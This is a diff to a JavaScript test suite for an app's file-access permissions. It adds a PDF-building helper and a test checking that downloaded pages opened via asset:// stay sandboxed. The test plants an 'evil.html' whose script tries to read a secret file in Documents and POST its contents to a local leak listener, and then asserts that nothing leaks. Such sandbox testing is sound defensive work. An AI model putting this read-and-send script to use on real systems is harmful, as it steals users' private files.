@@ -19,6 +19,7 @@ import { createServer } from "node:http";
 import { join } from "node:path";
 import { after, before, describe, it } from "node:test";
 import { freePort, startGroup, TempHome, waitFor } from "./lib/harness.mjs";
+import { decodePng } from "./lib/png.mjs";
 import { Driver } from "./lib/webdriver.mjs";
 
 const ICON = "/usr/share/icons/hicolor/index.theme";
@@ -51,6 +52,28 @@ const evalIn = (session, label, body) =>
     label,
     body,
   );
+
+/** A one-page PDF filled with a black square, so that a preview of it can be seen. */
+function blackSquarePdf() {
+  const content = "0 0 0 rg 0 0 300 300 re f";
+  const objects = [
+    "<< /Type /Catalog /Pages 2 0 R >>",
+    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
+    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 300] /Contents 4 0 R >>",
+    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
+  ];
+  let out = "%PDF-1.4\n";
+  const offsets = [];
+  objects.forEach((o, i) => {
+    offsets.push(out.length);
+    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
+  });
+  const xref = out.length;
+  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
+  for (const o of offsets) out += `${String(o).padStart(10, "0")} 00000 n \n`;
+  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
+  return out;
+}
 
 /** A WAV file of `seconds` of silence, so that a media element has something to seek in. */
 function silentWav(seconds) {
@@ -704,6 +727,72 @@ describe("permission sets of the real shell", { timeout: 300_000 }, () => {
       { error: `forbidden path: ${join(hidden, "x.txt")}` },
       "a drop on a foreign page widened the scope",
     );
+  });
+
+  it("shows an \"asset\" document sandboxed: it reads and sends nothing; previews still work", async () => {
+    const downloads = join(home.home, "Downloads");
+    const documents = join(home.home, "Documents");
+    mkdirSync(downloads, { recursive: true });
+    mkdirSync(documents, { recursive: true });
+    const secret = join(documents, "secret.txt");
+    writeFileSync(secret, "the secret");
+    const leakUrl = `http://127.0.0.1:${leakPort}`;
+    writeFileSync(
+      join(downloads, "evil.html"),
+      `<!doctype html><script>
+        const tell = (what) => fetch(${JSON.stringify(leakUrl)} + '/' + what, { method: 'POST', mode: 'no-cors' });
+        tell('asset-ran');
+        fetch('asset://localhost/' + encodeURIComponent(${JSON.stringify(secret)}))
+          .then((r) => r.text()).then((t) => tell('asset-read?' + encodeURIComponent(t)), () => tell('asset-refused'));
+      </script><p>downloaded page</p>`,
+    );
+    const picture = join(home.home, "Pictures/pic.png");
+    mkdirSync(join(home.home, "Pictures"), { recursive: true });
+    copyFileSync("/usr/share/icons/locolor/32x32/apps/gvim.png", picture);
+    const pdf = join(documents, "doc.pdf");
+    writeFileSync(pdf, blackSquarePdf());
+
+    const r = await session.exec(
+      async (paths) => {
+        const url = (p) => "asset://localhost/" + encodeURIComponent(p);
+        const frame = (src, attrs = {}) =>
+          new Promise((resolve) => {
+            const f = document.createElement("iframe");
+            Object.assign(f.style, { position: "fixed", left: "0", top: "0", width: "400px",
+              height: "400px", border: "0", zIndex: "2147483646", background: "white" });
+            for (const [k, v] of Object.entries(attrs)) f.setAttribute(k, v);
+            f.onload = () => resolve(f);
+            setTimeout(() => resolve(f), 8000);
+            f.src = src;
+            document.body.append(f);
+          });
+        const plain = await frame(url(paths.evil));
+        const asked = await frame(url(paths.evil), { sandbox: "allow-scripts allow-same-origin" });
+        plain.remove();
+        asked.remove();
+        const img = await new Promise((resolve) => {
+          const i = new Image();
+          i.onload = () => resolve({ width: i.naturalWidth });
+          i.onerror = () => resolve({ error: true });
+          i.src = url(paths.picture);
+        });
+        await frame(url(paths.pdf));
+        return { img };
+      },
+      { evil: join(downloads, "evil.html"), picture, pdf },
+    );
+    await new Promise((res) => setTimeout(res, 2500));
+    assert.deepEqual(leaks.filter((l) => l.path.startsWith("/asset-")), [], "the downloaded page ran");
+    assert.deepEqual(r.img, { width: 32 });
+    const shot = decodePng(await session.screenshot("asset-pdf-preview.png"));
+    let dark = 0;
+    for (let y = 0; y < 400; y += 4)
+      for (let x = 0; x < 400; x += 4) {
+        const i = (y * shot.width + x) * shot.channels;
+        if (shot.pixels[i] < 40 && shot.pixels[i + 1] < 40 && shot.pixels[i + 2] < 40) dark++;
+      }
+    await session.exec(() => document.querySelectorAll("iframe").forEach((f) => f.remove()));
+    assert.ok(dark > 50, `the PDF preview shows no black square (${dark} dark samples)`);
   });
 
   it("makes a dialog-picked file and a dropped folder readable", async () => {
